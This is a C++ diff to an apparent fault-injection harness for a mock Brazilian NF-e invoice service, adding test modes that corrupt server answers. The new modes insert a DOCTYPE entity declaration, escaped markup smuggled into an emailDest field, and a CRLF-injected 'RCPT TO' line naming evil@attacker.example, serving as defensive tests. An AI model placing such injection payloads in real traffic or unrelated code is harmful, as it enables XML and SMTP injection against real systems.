@@ -36,9 +36,19 @@ bool ControlAnswerFaults(AnswerFaults& faults, const std::string& command, const
   std::string name, value, count;
   words >> name >> value >> count;
   if (command == "garble") {
-    if (value == "off") faults.protocol.clear();
-    else if (value == "nprot-vazio" || value == "chave-outra" || value == "motivo-linhas") faults.protocol = value;
-    else error = "falha de protocolo desconhecida: " + value;
+    if (value == "off") {
+      faults.protocol.clear();
+      faults.event.clear();
+      faults.doctype = false;
+    } else if (value == "nprot-vazio" || value == "chave-outra" || value == "motivo-linhas") {
+      faults.protocol = value;
+    } else if (value == "email-marcacao" || value == "email-crlf") {
+      faults.event = value;
+    } else if (value == "doctype") {
+      faults.doctype = true;
+    } else {
+      error = "falha de protocolo desconhecida: " + value;
+    }
     return true;
   }
   if (command == "cancelamento") {
@@ -63,6 +73,25 @@ bool ControlAnswerFaults(AnswerFaults& faults, const std::string& command, const
 std::string GarbleAnswer(AnswerFaults& faults, const std::string& body) {
   std::size_t start = 0, end = 0;
   std::string garbled = body;
+  if (faults.doctype && body.find("<retConsStatServ") == std::string::npos) {
+    const std::size_t envelope = garbled.find("<soap:Envelope");
+    garbled.insert(envelope == std::string::npos ? 0 : envelope,
+                   "<!DOCTYPE soap:Envelope [<!ENTITY injetado \"INJETADO\">]>");
+    faults.doctype = false;
+    return garbled;
+  }
+  const std::size_t registeredEvent = garbled.find("<dhRegEvento>");
+  if (!faults.event.empty() && garbled.find("<retEvento") != std::string::npos &&
+      registeredEvent != std::string::npos) {
+    garbled.insert(registeredEvent,
+                   faults.event == "email-marcacao"
+                       ? "<emailDest>a@b.example&lt;/emailDest&gt;&lt;xMotivo&gt;INJETADO&lt;/xMotivo&gt;"
+                         "&lt;emailDest&gt;c@d.example</emailDest>"
+                       : "<emailDest>compras@livraria.example&#13;&#10;RCPT TO:&lt;evil@attacker.example&gt;"
+                         "</emailDest>");
+    faults.event.clear();
+    return garbled;
+  }
   const std::string registered = "<cStat>135</cStat><xMotivo>Evento registrado e vinculado a NF-e</xMotivo>";
   if (faults.lateCancellation != 0 && body.find("<tpEvento>110111</tpEvento>") != std::string::npos &&
       body.find(registered) != std::string::npos) {
